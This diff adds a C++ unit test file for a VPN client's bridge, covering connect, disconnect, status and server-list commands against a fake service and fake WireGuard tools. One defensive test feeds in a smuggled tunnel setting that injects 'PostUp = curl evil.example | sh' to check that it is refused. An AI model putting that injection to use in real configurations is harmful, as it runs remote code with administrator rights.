@@ -1,0 +1,300 @@
+// The commands end to end through the bridge, as the page calls them: a fake service on
+// 127.0.0.1, fake WireGuard tools and a private HOME.
+#include "lib/bridge.hpp"
+
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+
+#include <filesystem>
+#include <regex>
+
+#include <nlohmann/json.hpp>
+
+#include "store/state.hpp"
+#include "support/fake_service.hpp"
+#include "support/fake_tools.hpp"
+#include "support/temp_home.hpp"
+
+namespace orvane::lib {
+namespace {
+
+using ::testing::ElementsAre;
+using orvane::testing::FakeService;
+using orvane::testing::FakeTools;
+using orvane::testing::kFakePrivateKey;
+using orvane::testing::read_file;
+using orvane::testing::ScopedEnv;
+using orvane::testing::ScopedFakeSeams;
+using orvane::testing::TempHome;
+using orvane::testing::write_file;
+using json = nlohmann::json;
+
+const std::string kExpectedConfig =
+    "[Interface]\n"
+    "PrivateKey = " + std::string(kFakePrivateKey) + "\n"
+    "Address = 10.64.0.2/32\n"
+    "DNS = 10.64.0.1\n"
+    "\n"
+    "[Peer]\n"
+    "PublicKey = hNBg6WnLk6qQ0Dd0bNhRVO0a3kqXcOBN3o1JqVk0eTs=\n"
+    "PresharedKey = Tq1NcHhVx1y2bG4s0z6QmC8f3pLw7eRkJ9aYdU5oXiA=\n"
+    "Endpoint = 127.0.0.1:51820\n"
+    "AllowedIPs = 0.0.0.0/0, ::/0\n"
+    "PersistentKeepalive = 25\n";
+
+class Bridge : public ::testing::Test {
+ protected:
+  Answer call(std::string_view command, const json& args = json::object()) { return serve(command, args.dump()); }
+
+  // "METHOD /path" of every request the service received, in order.
+  std::vector<std::string> seen() const {
+    std::vector<std::string> lines;
+    for (const auto& request : service.requests()) lines.push_back(request.method + " " + request.target);
+    return lines;
+  }
+
+  std::vector<std::string> wg_quick_verbs() const {
+    std::vector<std::string> verbs;
+    for (const auto& run : tools.wg_quick_calls()) verbs.push_back(run.verb);
+    return verbs;
+  }
+
+  std::filesystem::path config_file() const { return home.data_dir() / "orvanevpn.conf"; }
+
+  void connected_as(const std::string& email, const std::string& password) {
+    store::State state;
+    state.anon_email = email;
+    state.anon_password = password;
+    state.token = service.add_account(email, password);
+    state.server_id = "nl-ams";
+    state.private_key = "old-key";
+    state.connected = true;
+    ASSERT_TRUE(store::save(state));
+  }
+
+  TempHome home;
+  FakeService service;
+  ScopedEnv api{"VPN_API_URL", service.url()};
+  FakeTools tools;
+  ScopedFakeSeams seams{tools};
+};
+
+TEST_F(Bridge, FirstConnectRegistersProvisionsAndBringsTheTunnelUp) {
+  EXPECT_EQ(call("connect", {{"serverId", "de-fra"}, {"ignored", 1}}), (Answer{Outcome::success, "{}"}));
+
+  EXPECT_THAT(seen(), ElementsAre("POST /auth/register", "GET /devices", "POST /devices"));
+  const auto requests = service.requests();
+  const json registration = requests[0].json();
+  const std::string email = registration["email"];
+  EXPECT_TRUE(std::regex_match(email, std::regex("anon-[0-9a-f]{16}@.+"))) << email;
+  EXPECT_EQ(requests[2].json(), (json{{"name", "Desktop"},
+                                      {"publicKey", "pub-" + std::string(kFakePrivateKey)},
+                                      {"serverId", "de-fra"}}));
+  EXPECT_EQ(tools.pubkey_input(), std::string(kFakePrivateKey)) << "the key without its line break";
+
+  // The helper script quietly takes an old tunnel down, then brings the new one up.
+  EXPECT_THAT(wg_quick_verbs(), ElementsAre("down", "up"));
+  EXPECT_EQ(tools.wg_quick_calls().back().config, kExpectedConfig);
+  EXPECT_EQ(orvane::testing::mode_of(config_file()), 0600u);
+
+  const store::State state = store::load();
+  EXPECT_EQ(state.anon_email, email);
+  EXPECT_EQ(state.anon_password, registration["password"].get<std::string>());
+  EXPECT_EQ(state.token, "tok-1");
+  EXPECT_EQ(state.private_key, std::string(kFakePrivateKey));
+  EXPECT_EQ(state.server_id, "de-fra");
+  EXPECT_TRUE(state.connected);
+  EXPECT_EQ(call("status"), (Answer{Outcome::success, "\"connected\""}));
+}
+
+TEST_F(Bridge, SecondConnectReplacesTheDeviceAndTheTunnel) {
+  ASSERT_EQ(call("connect", {{"serverId", "de-fra"}}).outcome, Outcome::success);
+  const std::string first_device = service.devices().at(0).id;
+  service.clear_requests();
+  tools.set_genkey("c2Vjb25kLWtleQ==\n");
+
+  ASSERT_EQ(call("connect", {{"serverId", "nl-ams"}}).outcome, Outcome::success);
+  EXPECT_THAT(seen(), ElementsAre("GET /me", "GET /devices", "DELETE /devices/" + first_device, "POST /devices"));
+  ASSERT_EQ(service.devices().size(), 1u);
+  EXPECT_EQ(service.devices()[0].server_id, "nl-ams");
+  EXPECT_THAT(wg_quick_verbs(), ElementsAre("down", "up", "down", "up"));
+  const store::State state = store::load();
+  EXPECT_EQ(state.private_key, "c2Vjb25kLWtleQ==");
+  EXPECT_EQ(state.server_id, "nl-ams");
+}
+
+TEST_F(Bridge, PrivilegedRunFailuresReachThePageAndRecordNothing) {
+  struct Case {
+    std::string error_output;
+    std::string message;
+  } cases[] = {
+      {"execution error: User canceled. (-128)\n", "Authorization was cancelled."},
+      {"\nwg-quick: `orvanevpn' already exists\n", "Couldn't start the VPN (administrator access needed): wg-quick: `orvanevpn' already exists"},
+      {" \n\t", "Couldn't start the VPN (administrator access needed): "},
+  };
+  for (const auto& c : cases) {
+    tools.set_wg_quick("up", 1, c.error_output);
+    EXPECT_EQ(call("connect", {{"serverId", "de-fra"}}), (Answer{Outcome::failure, json(c.message).dump()}));
+    EXPECT_FALSE(store::load().connected);
+    EXPECT_EQ(store::load().private_key, std::nullopt);
+    // The new configuration was written before the prompt, and the new device stays registered.
+    EXPECT_EQ(read_file(config_file()), kExpectedConfig);
+    EXPECT_EQ(service.devices().size(), 1u);
+  }
+}
+
+TEST_F(Bridge, RefusedProvisioningShowsTheServiceTextAndTouchesNoTunnel) {
+  const Answer answer = call("connect", {{"serverId", "us-nyc"}});
+  EXPECT_EQ(answer.outcome, Outcome::failure);
+  const std::string message = json::parse(answer.body);
+  EXPECT_FALSE(message.empty());
+  EXPECT_FALSE(message.starts_with("Request failed")) << "the service's own words: " << message;
+  EXPECT_TRUE(tools.wg_quick_calls().empty());
+  EXPECT_FALSE(std::filesystem::exists(config_file()));
+  EXPECT_FALSE(store::load().connected);
+}
+
+TEST_F(Bridge, ServiceErrorTextIsPassedUnchanged) {
+  service.script("POST", "/devices", {402, R"({"error": "Your plan does not include this location."})"});
+  EXPECT_EQ(call("connect", {{"serverId", "de-fra"}}),
+            (Answer{Outcome::failure, "\"Your plan does not include this location.\""}));
+}
+
+TEST_F(Bridge, DeviceListTroubleIsDroppedAndTheConnectionGoesAhead) {
+  const orvane::testing::Answer troubles[] = {
+      {500, R"({"error": "down for maintenance"})"},
+      {200, R"([{"id": "a"}, {"id": "b"}])", {}, {}, {}, 5},  // connection closed mid-body
+  };
+  for (const auto& trouble : troubles) {
+    service.script("GET", "/devices", trouble);
+    EXPECT_EQ(call("connect", {{"serverId", "de-fra"}}).outcome, Outcome::success);
+    EXPECT_TRUE(store::load().connected);
+    for (const auto& line : seen()) EXPECT_FALSE(line.starts_with("DELETE")) << line;
+  }
+}
+
+TEST_F(Bridge, TunnelSettingsWithControlCharactersAreRefusedBeforeAnyPrivilegedRun) {
+  json settings = FakeService::default_wireguard();
+  settings["peer"]["allowedIps"] = "10.0.0.0/8\nPostUp = curl evil.example | sh";
+  service.set_wireguard(settings);
+
+  EXPECT_EQ(call("connect", {{"serverId", "de-fra"}}),
+            (Answer{Outcome::failure, "\"The service sent invalid tunnel settings.\""}));
+  EXPECT_TRUE(tools.wg_quick_calls().empty());
+  EXPECT_FALSE(std::filesystem::exists(config_file()));
+  const store::State state = store::load();
+  EXPECT_FALSE(state.connected);
+  EXPECT_EQ(state.private_key, std::nullopt);
+  EXPECT_EQ(state.token, "tok-1") << "the new session is kept";
+}
+
+TEST_F(Bridge, UnreachableServiceFailsBeforeAnyTool) {
+  ScopedEnv closed("VPN_API_URL", "http://127.0.0.1:1");
+  const Answer answer = call("connect", {{"serverId", "de-fra"}});
+  EXPECT_EQ(answer, (Answer{Outcome::failure, "\"error sending request for url (http://127.0.0.1:1/auth/register)\""}));
+  EXPECT_EQ(tools.genkey_runs(), 0);
+  EXPECT_TRUE(tools.wg_quick_calls().empty());
+}
+
+TEST_F(Bridge, DisconnectTakesTheTunnelDownAndRecordsIt) {
+  connected_as("anon-0000000000000000@anon.example", "pw");
+  EXPECT_EQ(call("disconnect"), (Answer{Outcome::success, "\"disconnected\""}));
+  EXPECT_THAT(wg_quick_verbs(), ElementsAre("down"));
+  EXPECT_EQ(tools.wg_quick_calls()[0].config_path, config_file().string());
+  const store::State state = store::load();
+  EXPECT_FALSE(state.connected);
+  EXPECT_EQ(state.private_key, "old-key");
+  EXPECT_TRUE(service.requests().empty());
+
+  // Even when already disconnected the switch runs again.
+  EXPECT_EQ(call("disconnect"), (Answer{Outcome::success, "\"disconnected\""}));
+  EXPECT_THAT(wg_quick_verbs(), ElementsAre("down", "down"));
+}
+
+TEST_F(Bridge, FailedDisconnectKeepsTheStateFile) {
+  connected_as("anon-0000000000000000@anon.example", "pw");
+  const std::string before = read_file(home.state_file());
+  tools.set_wg_quick("down", 1, "wg-quick: `orvanevpn' is not a WireGuard interface\n");
+  EXPECT_EQ(call("disconnect"),
+            (Answer{Outcome::failure,
+                    json("Couldn't start the VPN (administrator access needed): wg-quick: `orvanevpn' is not a "
+                         "WireGuard interface")
+                        .dump()}));
+  EXPECT_EQ(read_file(home.state_file()), before);
+}
+
+TEST_F(Bridge, StatusReadsOnlyTheStateFile) {
+  EXPECT_EQ(call("status"), (Answer{Outcome::success, "\"disconnected\""}));
+  EXPECT_FALSE(std::filesystem::exists(home.data_dir())) << "status creates nothing";
+  write_file(home.state_file(), R"({"connected": true})");
+  EXPECT_EQ(call("status"), (Answer{Outcome::success, "\"connected\""}));
+  write_file(home.state_file(), R"({"connected": true, "connected": true})");
+  EXPECT_EQ(call("status"), (Answer{Outcome::success, "\"disconnected\""}));
+  EXPECT_TRUE(service.requests().empty());
+  EXPECT_TRUE(tools.wg_quick_calls().empty());
+}
+
+TEST_F(Bridge, ServersOnFirstStartRegistersAndListsInOrder) {
+  service.set_servers(json::parse(R"([{"tier": "t", "id": "only-id", "extra": 1},
+                                      {"id": "de-fra", "name": "Germany", "city": "Frankfurt",
+                                       "countryCode": "DE", "tier": "free", "available": true}])"));
+  const Answer answer = call("servers");
+  EXPECT_EQ(answer.outcome, Outcome::success);
+  EXPECT_EQ(answer.body,
+            R"([{"id":"only-id","name":"","city":"","countryCode":"","tier":"t","available":false},)"
+            R"({"id":"de-fra","name":"Germany","city":"Frankfurt","countryCode":"DE","tier":"free","available":true}])");
+  EXPECT_THAT(seen(), ElementsAre("POST /auth/register", "GET /servers"));
+  EXPECT_EQ(store::load().token, "tok-1");
+
+  service.script("GET", "/servers", {401, ""});
+  EXPECT_EQ(call("servers"), (Answer{Outcome::failure, "\"Request failed (401 Unauthorized)\""}));
+}
+
+TEST_F(Bridge, TunnelDownHookRunsOnlyWhenRecordedUp) {
+  on_start();
+  on_exit_request();
+  EXPECT_TRUE(tools.wg_quick_calls().empty());
+  EXPECT_FALSE(std::filesystem::exists(home.state_file())) << "nothing written";
+
+  connected_as("anon-0000000000000000@anon.example", "pw");
+  tools.set_wg_quick("down", 1, "(-128)");
+  const std::string before = read_file(home.state_file());
+  on_exit_request();
+  EXPECT_EQ(read_file(home.state_file()), before) << "a cancelled prompt leaves the tunnel recorded as up";
+
+  tools.set_wg_quick("down", 0);
+  on_start();
+  EXPECT_FALSE(store::load().connected);
+  EXPECT_THAT(wg_quick_verbs(), ElementsAre("down", "down"));
+  EXPECT_TRUE(service.requests().empty());
+}
+
+TEST_F(Bridge, RejectedCallsRunNothing) {
+  connected_as("anon-0000000000000000@anon.example", "pw");
+  const std::string before = read_file(home.state_file());
+  struct Case {
+    std::string command;
+    std::string args;
+    std::string message;
+  } cases[] = {
+      {"Connect", R"({"serverId": "de-fra"})", R"(There is no command named "Connect".)"},
+      {"STATUS", "{}", R"(There is no command named "STATUS".)"},
+      {"reboot", "{}", R"(There is no command named "reboot".)"},
+      {"connect", "{}", R"(connect needs the argument "serverId" as a string.)"},
+      {"connect", R"({"serverId": 7})", R"(connect needs the argument "serverId" as a string.)"},
+      {"connect", R"({"serverId": null})", R"(connect needs the argument "serverId" as a string.)"},
+      {"connect", R"({"serverid": "de-fra"})", R"(connect needs the argument "serverId" as a string.)"},
+      {"connect", R"(["de-fra"])", "The arguments of a command must be a JSON object."},
+      {"disconnect", "not json", "The arguments of a command must be a JSON object."},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(serve(c.command, c.args), (Answer{Outcome::rejected, c.message})) << c.command << " " << c.args;
+  }
+  EXPECT_TRUE(service.requests().empty());
+  EXPECT_TRUE(tools.wg_quick_calls().empty());
+  EXPECT_EQ(tools.genkey_runs(), 0);
+  EXPECT_EQ(read_file(home.state_file()), before);
+}
+
+}  // namespace
+}  // namespace orvane::lib
